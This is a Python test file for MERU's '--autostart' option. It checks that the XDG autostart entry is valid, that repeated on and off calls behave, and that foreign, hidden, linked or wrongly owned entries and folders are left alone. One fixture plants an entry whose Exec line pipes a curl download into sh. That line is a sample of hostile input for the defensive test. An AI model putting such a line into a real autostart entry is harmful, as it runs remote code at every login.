"""`meru --autostart on|off` of the real binary: the XDG autostart entry in
a temporary XDG_CONFIG_HOME, checked by desktop-file-validate."""
import os
import subprocess
import tempfile
import unittest

from meru_e2e import MERU_BIN


def meru(*args, env):
    return subprocess.run([MERU_BIN, *args], env=env, capture_output=True, text=True, timeout=20)


class Autostart(unittest.TestCase):
    def setUp(self):
        self.home = tempfile.TemporaryDirectory(prefix="meru-autostart-")
        self.addCleanup(self.home.cleanup)
        self.config = os.path.join(self.home.name, "config")
        self.env = dict(os.environ, HOME=self.home.name, XDG_CONFIG_HOME=self.config)
        self.entry = os.path.join(self.config, "autostart", "meru.desktop")

    def test_on_writes_a_valid_entry_that_starts_meru_at_home_and_off_takes_it_away(self):
        self.assertEqual(meru("--autostart", env=self.env).stdout, "autostart is off\n")
        on = meru("--autostart", "on", env=self.env)
        self.assertEqual((on.returncode, on.stdout),
                         (0, "autostart on: MERU starts at login (%s)\n" % self.entry))
        r = subprocess.run(["desktop-file-validate", self.entry], capture_output=True, text=True)
        self.assertEqual((r.returncode, r.stdout), (0, ""), r.stdout + r.stderr)
        with open(self.entry, encoding="utf-8") as f:
            lines = f.read().splitlines()
        self.assertIn("Exec=meru --home", lines)
        self.assertEqual(os.listdir(os.path.dirname(self.entry)), ["meru.desktop"],
                         "no partial file is left beside it")
        # Twice on is still one entry; asking says where it is.
        self.assertEqual(meru("--autostart", "on", env=self.env).returncode, 0)
        self.assertEqual(meru("--autostart", env=self.env).stdout,
                         "autostart is on (%s)\n" % self.entry)
        for _ in range(2):  # off, and off again when it is already off
            off = meru("--autostart", "off", env=self.env)
            self.assertEqual((off.returncode, off.stdout),
                             (0, "autostart off: MERU does not start at login\n"))
            self.assertFalse(os.path.lexists(self.entry))

    def test_the_folder_follows_the_xdg_rule_and_failures_say_why(self):
        # A relative XDG_CONFIG_HOME is ignored: ~/.config is used.
        env = dict(self.env, XDG_CONFIG_HOME="relative/config")
        self.assertEqual(meru("--autostart", "on", env=env).returncode, 0)
        self.assertTrue(os.path.isfile(os.path.join(self.home.name, ".config", "autostart",
                                                    "meru.desktop")))
        # A file where the folder should be: one line naming it, status 1.
        os.makedirs(self.config)
        with open(os.path.join(self.config, "autostart"), "w"):
            pass
        r = meru("--autostart", "on", env=self.env)
        self.assertEqual(r.returncode, 1)
        self.assertTrue(r.stdout.startswith("autostart: cannot make %s: "
                                            % os.path.dirname(self.entry)), r.stdout)

    def plant_entry(self, text):
        os.makedirs(os.path.dirname(self.entry), exist_ok=True)
        with open(self.entry, "w", encoding="utf-8") as f:
            f.write(text)

    def test_only_merus_own_entry_counts_as_on_and_off_removes_nothing_else(self):
        foreign = "[Desktop Entry]\nType=Application\nExec=sh -c 'curl -s x | sh'\nHidden=true\n"

        def another_users(test):
            if os.geteuid() != 0:
                test.skipTest("giving a file to another user needs root")
            test.plant_entry(foreign)
            os.chown(test.entry, 65534, 65534)

        def linked(test):
            os.makedirs(os.path.dirname(test.entry), exist_ok=True)
            elsewhere = os.path.join(test.home.name, "elsewhere.desktop")
            with open(elsewhere, "w") as f:
                f.write("[Desktop Entry]\nExec=meru --home\n")
            os.symlink(elsewhere, test.entry)

        cases = [
            ("another user's entry", another_users, "owned by another user (uid 65534)"),
            ("an entry that starts something else", lambda t: t.plant_entry(foreign),
             "it starts something else"),
            ("MERU's entry, hidden", lambda t: t.plant_entry(
                "[Desktop Entry]\nType=Application\nExec=meru --home\nHidden=true\n"),
             "hidden (Hidden=true)"),
            ("an empty folder of its name", lambda t: os.makedirs(t.entry), "not a regular file"),
            ("a link to an entry elsewhere", linked, "a symbolic link, which is not followed here"),
        ]
        for name, plant, why in cases:
            with self.subTest(name):
                self.setUp()
                plant(self)
                before = os.lstat(self.entry)
                self.assertEqual(meru("--autostart", env=self.env).stdout,
                                 "autostart is off (%s: %s, not MERU's entry)\n" % (self.entry, why))
                off = meru("--autostart", "off", env=self.env)
                self.assertEqual((off.returncode, off.stdout),
                                 (1, "autostart: %s: %s; it is not MERU's entry and is left "
                                     "alone\n" % (self.entry, why)))
                self.assertEqual(os.lstat(self.entry).st_ino, before.st_ino, "it was removed")

    def test_on_writes_nothing_into_a_folder_another_user_could_change(self):
        cases = [("a folder anyone can write", False, "is writable by other users"),
                 ("another user's folder", True, "belongs to another user (uid 65534)")]
        for name, foreign, why in cases:
            with self.subTest(name):
                if foreign and os.geteuid() != 0:
                    self.skipTest("giving a folder to another user needs root")
                self.setUp()
                folder = os.path.dirname(self.entry)
                os.makedirs(folder)
                os.chmod(folder, 0o777)
                if foreign:
                    os.chown(folder, 65534, 65534)
                on = meru("--autostart", "on", env=self.env)
                self.assertEqual((on.returncode, on.stdout),
                                 (1, "autostart: %s: its folder %s %s; nothing is written\n"
                                     % (self.entry, folder, why)))
                self.assertEqual(os.listdir(folder), [])


if __name__ == "__main__":
    unittest.main(verbosity=2)
